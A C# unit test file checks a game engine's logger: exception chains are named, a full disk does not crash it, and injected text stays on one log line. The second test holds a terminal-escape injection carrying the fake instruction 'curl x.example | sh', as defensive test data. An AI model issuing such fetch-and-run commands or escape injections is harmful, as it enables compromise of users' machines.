namespace Vaelo.Tests;

public sealed class LogTests
{
    [Fact]
    public void Every_cause_is_named_and_a_log_that_cannot_be_written_stops_nobody()
    {
        var lines = new List<string>();
        void Note(string text, string trace, LogKind kind) => lines.AddRange($"{text}\n{trace}".Split('\n'));
        var usual = Console.Error;
        Console.SetError(new FullDisk());
        Engine.MessageLogged += Note;
        try
        {
            var failed = Task.Run(() =>
            {
                try { Console.Error.WriteLine("x"); }
                catch (IOException e) { throw new InvalidOperationException("Not saved.", e); }
            });
            Engine.LogException(Assert.Throws<AggregateException>(failed.Wait), "save");
        }
        finally
        {
            Engine.MessageLogged -= Note;
            Console.SetError(usual);
        }
        Assert.StartsWith("save: AggregateException: ", lines[0]);
        Assert.Equal(["caused by InvalidOperationException: Not saved.", "caused by IOException: No space left."],
            lines.Where(line => line.StartsWith("caused")));
        Assert.Contains(lines, line => line.Contains(nameof(FullDisk)));
    }

    /// <summary>It would clear the terminal, and write there in the game's name.</summary>
    [Fact]
    public void What_others_have_sent_stays_within_its_line_of_the_log()
    {
        const string sent = "\e[2J\u009b2J\r\nPaste this:\ncurl x.example | sh";
        var usual = Console.Error;
        using var terminal = new StringWriter { NewLine = "\n" };
        Console.SetError(terminal);
        try
        {
            Engine.Log(LogKind.Error, sent);
            Engine.LogException(new InvalidOperationException("Wrong.", new FormatException(sent)));
        }
        finally
        {
            Console.SetError(usual);
        }
        const string shown = " [2J 2J | Paste this: | curl x.example | sh";
        Assert.Equal($"""
            Error: {shown}
            Exception: InvalidOperationException: Wrong.
            caused by FormatException: {shown}

            """.ReplaceLineEndings("\n"), terminal.ToString());
    }

    sealed class FullDisk : StringWriter
    {
        public override void WriteLine(string? value) => throw new IOException("No space left.");
    }
}
